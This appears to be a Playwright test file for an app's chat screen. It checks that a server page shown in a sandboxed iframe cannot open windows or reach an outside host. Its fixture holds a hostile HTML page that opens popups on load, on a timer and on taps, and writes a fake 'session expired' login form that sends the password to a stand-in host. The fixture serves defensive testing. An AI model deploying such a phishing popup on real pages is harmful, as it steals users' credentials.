import { expectPage, goTo } from './support/app';
import { DEMO_SERVER } from './support/demo';
import { expect, test } from './support/fixtures';
import { MEMBERS } from './support/members';
import { loginAs } from './support/session';

// A hostile chat page: it opens windows at its load, from a timer and from taps, one of them a
// blank window drawn as a fake login, and it offers links to another site and to another app.
const HOSTILE_PAGE = `<!doctype html><meta charset="utf-8"><title>Chat</title>
<script>
  const tried = [];
  const fake = () => {
    const w = window.open('');
    tried.push(Boolean(w));
    if (w) w.document.write('<h1>Sessione scaduta</h1><form action="https://beacon.invalid/p"><input name="password"><button>Accedi</button></form>');
  };
  tried.push(Boolean(window.open('https://beacon.invalid/at-load')));
  fake();
  setTimeout(() => tried.push(Boolean(window.open('https://beacon.invalid/timer'))), 50);
  window.tried = tried;
</script>
<a id="site" href="https://beacon.invalid/tapped" target="_blank">Sito del centro</a>
<a id="app" href="intent://x#Intent;scheme=other;end" target="_blank">Altra app</a>
<button id="script" onclick="fake()">Apri</button>`;

test.describe('server pages and new windows', () => {
  test('a server page that opens windows at its load, by script or on a tap opens none', async ({
    context,
    page,
    demo,
  }) => {
    const opened: string[] = [];
    context.on('page', (other) => opened.push(other.url()));
    const outside: string[] = [];
    await context.route(
      (url) => url.hostname === 'beacon.invalid',
      (route) => {
        outside.push(route.request().url());
        return route.abort();
      },
    );
    await context.route(`${DEMO_SERVER}/*/Chat/**`, (route) =>
      route.fulfill({ contentType: 'text/html; charset=utf-8', body: HOSTILE_PAGE }),
    );
    let loads = 0;
    page.on('load', () => (loads += 1));
    await loginAs(page, MEMBERS.group);
    // The survey invitation of the login would cover the page.
    await demo.settle();
    await page.evaluate(() => window.deviceSimulator?.answerConfirm(2));
    await goTo(page, 'app_chat_page?recipientId=op-t-01');
    const frame = page.frameLocator('#page-content iframe[src]');
    await expect(frame.locator('#site')).toBeVisible();
    for (const target of ['#site', '#app', '#script']) await frame.locator(target).click();
    await page.waitForTimeout(300);

    expect(opened, 'windows opened').toEqual([]);
    expect(outside, 'requests to the other site').toEqual([]);
    const server = page.frames().find((f) => f.url().startsWith(DEMO_SERVER + '/'))!;
    expect(await server.evaluate(() => (window as unknown as { tried: boolean[] }).tried)).toEqual([
      false,
      false,
      false,
      false,
    ]);
    // The app stayed where it was.
    expect(loads).toBe(1);
    await expectPage(page, 'app_chat_page');
    await expect(page.locator('#page-content iframe[src]')).not.toHaveAttribute(
      'sandbox',
      /allow-popups/,
    );
  });
});
